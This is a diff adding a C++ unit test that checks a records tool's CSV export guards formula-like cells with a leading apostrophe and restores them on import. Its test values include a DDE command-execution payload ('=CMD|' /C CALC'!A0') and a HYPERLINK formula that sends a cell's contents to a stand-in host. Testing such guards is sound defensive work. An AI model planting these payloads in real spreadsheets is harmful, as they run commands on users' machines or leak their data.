@@ -19,6 +19,7 @@
 #include "tools/records-io/export.h"
 #include "tools/records-io/folder.h"
 #include "tools/records-io/import.h"
+#include "tools/records-io/text_formats.h"
 
 namespace corvane::records_io {
 namespace {
@@ -310,6 +311,77 @@ TEST_F(Folder, SqliteKeepsHugeWholeNumbersAsReals) {
   for (size_t i = 0; i < got.size(); ++i) {
     const bool fits = values[i] >= -9223372036854775808.0 && values[i] < 9223372036854775808.0;
     EXPECT_EQ(got[i], std::string(fits ? "integer " : "real ") + std::to_string(values[i]));
+  }
+}
+
+// A text that a spreadsheet would run as a formula leaves in the CSV with an apostrophe in
+// front (one that begins with an apostrophe too, so that the rule undoes exactly); the import
+// takes it away again, and --raw-cells writes and reads every cell as it is.
+TEST_F(Folder, FormulaCellsLeaveTheCsvAsTextAndComeBackExactly) {
+  const std::string dir = path("formulas");
+  ::mkdir(dir.c_str(), 0777);
+  const std::vector<std::string> locations = {"=HYPERLINK(\"HTTP://X.EX/?\"&B2;\"SEE\")",
+                                              "=1+2",
+                                              "+1",
+                                              "-2",
+                                              "@SUM(A1)",
+                                              "'=1+2",
+                                              "'QUOTED",
+                                              "''",
+                                              "O'BRIEN = 1",
+                                              "PLAIN"};
+  {
+    Engine db(fs_, dir, nullptr);
+    for (int i = 0; i < storage::kFileCount; ++i) db.CREATE(FileId(i));
+    db.CLEAR(FileId::Subject);
+    db.set(SUB.NAME, "=CMD|' /C CALC'!A0");
+    db.ADD(FileId::Subject);
+    for (const std::string& l : locations) {
+      db.CLEAR(FileId::Contacts);
+      db.set(CON.NAME, "=CMD|' /C CALC'!A0");
+      db.set(CON.LOCATION, l);
+      db.memo(CON.TEXT).set_text(l);
+      db.ADD(FileId::Contacts);
+      ASSERT_EQ(db.ERRORCODE(), 0);
+    }
+  }
+  const std::string want = records(dir);
+  for (bool raw : {false, true}) {
+    SCOPED_TRACE(raw ? "raw cells" : "guarded cells");
+    const std::string out = path(raw ? "raw" : "guarded");
+    ExportOptions e;
+    e.dir = dir;
+    e.out = out;
+    e.raw_cells = raw;
+    export_folder(fs_, e);
+    // The cells as a spreadsheet reads them: CON:NAME, CON:LOCATION and CON:TEXT of each row.
+    std::unique_ptr<std::FILE, int (*)(std::FILE*)> f(
+        std::fopen((out + "/CONTACTS.csv").c_str(), "rb"), &std::fclose);
+    ASSERT_TRUE(f);
+    CsvReader reader(f.get());
+    std::vector<std::string> cells;
+    std::string error;
+    ASSERT_TRUE(reader.next(&cells, &error));
+    const auto col = [&](const char* n) {
+      return size_t(std::find(cells.begin(), cells.end(), n) - cells.begin());
+    };
+    const size_t name = col("CON:NAME"), location = col("CON:LOCATION"), text = col("CON:TEXT");
+    for (const std::string& l : locations) {
+      ASSERT_TRUE(reader.next(&cells, &error));
+      ASSERT_EQ(error, "");
+      const bool guarded =
+          !raw && (l[0] == '=' || l[0] == '+' || l[0] == '-' || l[0] == '@' || l[0] == '\'');
+      EXPECT_EQ(cells.at(location), (guarded ? "'" : "") + l);
+      EXPECT_EQ(cells.at(text), (guarded ? "'" : "") + l);
+      EXPECT_EQ(cells.at(name), raw ? "=CMD|' /C CALC'!A0" : "'=CMD|' /C CALC'!A0");
+    }
+    ImportOptions o;
+    o.dir = path(raw ? "raw-dst" : "guarded-dst");
+    o.in = out;
+    o.raw_cells = raw;
+    ImportResult r = import_folder(fs_, o);
+    ASSERT_TRUE(r.ok()) << to_text(r.problems.at(0));
+    EXPECT_EQ(records(o.dir), want);
   }
 }
 
